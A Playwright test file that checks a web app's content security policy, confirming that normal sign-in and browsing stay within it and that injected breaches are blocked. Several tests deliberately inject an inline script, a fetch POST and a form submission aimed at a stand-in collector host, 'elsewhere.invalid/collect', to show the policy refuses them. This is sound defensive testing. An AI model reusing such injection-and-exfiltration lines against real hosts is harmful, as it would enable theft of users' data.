/*
 * Checks the content security policy of the built page from inside the browser: its text, ordinary
 * use that must stay within it, and deliberate breaches that must be stopped. `watchPolicy`
 * records the browser's own violation events and returns a function that reads them. Tests call it
 * before the first navigation, act, and then compare the recorded list with what they expect.
 */
import { expect, test, type Page } from '@playwright/test';
import { STUB_URL } from '../playwright.config';
import { openInApp, signIn, signInHere } from './app-kit';
import { MEMBER } from './seeded';

/** Every refusal of the page's policy, as the page itself reports it. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs in a new document before the page's own scripts, so early refusals are
  // caught as well. It runs again on every navigation and reload, which replaces the list with an
  // empty one.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __policyRefusals: string[] }).__policyRefusals = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  // Reads the list of the document open at the time of the call, so call it before leaving the
  // page under test.
  return () => page.evaluate(() => (window as unknown as { __policyRefusals: string[] }).__policyRefusals);
}

test.describe('content security policy', () => {
  test('the built page carries it, and signing in and out runs without one refusal', async ({ page }) => {
    const refusals = await watchPolicy(page);
    await page.goto('/');
    // The policy travels in a meta tag of the page, not in a response header, so its text can be
    // read from the DOM.
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const stub = new URL(STUB_URL);
    expect(policy).toContain("default-src 'self'");
    expect(policy).toContain(`connect-src 'self' ${stub.origin} ws://${stub.host}`);
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'self'");
    expect(policy).toContain("form-action 'none'");
    expect(policy).toContain("media-src 'self' https: blob:");

    await signInHere(page, MEMBER);
    await page.reload();
    await expect(page).toHaveURL(/\/login$/);
    expect(await refusals()).toEqual([]);
  });

  test('signing in and walking through the sections raises no refusal', async ({ page, request }) => {
    await request.post(`${STUB_URL}/__test/reset`);
    const refusals = await watchPolicy(page);
    await signIn(page, MEMBER);
    // the sections decode lists of many kinds of records: news, listings, requests, contractors
    for (const [path, heading] of [
      ['/news', 'Новости'],
      ['/marketplace', 'Барахолка'],
      ['/requests', 'Заявки'],
      ['/contractors', 'Исполнители'],
    ] as const) {
      await openInApp(page, path, heading);
    }
    // the page is never reloaded: a reload would start a fresh list
    expect(await refusals()).toEqual([]);
  });

  test('an injected inline script does not run and no request leaves for another host', async ({ page }) => {
    const refusals = await watchPolicy(page);
    await page.goto('/');
    await expect(page.getByRole('button', { name: 'Войти по email и паролю' })).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      // Appending an inline script runs it at once if the policy permits, so the flag would be set
      // before the fetch below begins.
      document.body.appendChild(script);
      const leaked = await fetch('https://elsewhere.invalid/collect', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
      return { ran: (window as unknown as { __injected?: boolean }).__injected === true, leaked };
    });
    expect(outcome).toEqual({ ran: false, leaked: 'refused' });
    const seen = await refusals();
    // The prefix also accepts the finer directive `script-src-elem`, which browsers can report for
    // script elements.
    expect(seen.some((r) => r.startsWith('script-src'))).toBe(true);
    // A `.invalid` host does not resolve, so the fetch would fail even without a policy. This
    // report is what shows that the policy stopped it.
    expect(seen.some((r) => r.startsWith('connect-src'))).toBe(true);
  });

  test('a form injected into the page is sent nowhere', async ({ page }) => {
    const refusals = await watchPolicy(page);
    await page.goto('/');
    await expect(page.getByRole('button', { name: 'Войти по email и паролю' })).toBeVisible();
    const start = page.url();
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://elsewhere.invalid/collect';
      document.body.appendChild(form);
      form.submit();
    });
    // The report arrives as an event after `submit()` returns, hence the polling. The address is
    // compared only afterwards, once the submission has been judged.
    await expect.poll(refusals).toContain('form-action https://elsewhere.invalid/collect');
    expect(page.url()).toBe(start);
  });

  test('the device’s own file addresses on the page’s origin may be read; other hosts stay out', async ({
    page,
  }) => {
    const refusals = await watchPolicy(page);
    await page.goto('/');
    await expect(page.getByRole('button', { name: 'Войти по email и паролю' })).toBeVisible();
    const outcome = await page.evaluate(async () => {
      // `fetch` resolves for any HTTP status, so "read" means that the request was let through and
      // answered, not that the file exists.
      const attempt = (url: string) =>
        fetch(url).then(
          () => 'read',
          () => 'refused',
        );
      // the addresses under which the WebView hands out cached files and picked documents
      const own = location.origin;
      return {
        file: await attempt(`${own}/_capacitor_file_/data/user/0/app/cache/voice_1.m4a`),
        content: await attempt(`${own}/_capacitor_content_/com.android.providers/document/7`),
        elsewhere: await attempt('https://files.elsewhere.invalid/_capacitor_file_/x'),
      };
    });
    expect(outcome).toEqual({ file: 'read', content: 'read', elsewhere: 'refused' });
    // Exactly one entry is expected: the two same-origin addresses must leave no report, and the
    // foreign host must leave its own.
    expect(await refusals()).toEqual(['connect-src https://files.elsewhere.invalid/_capacitor_file_/x']);
  });
});
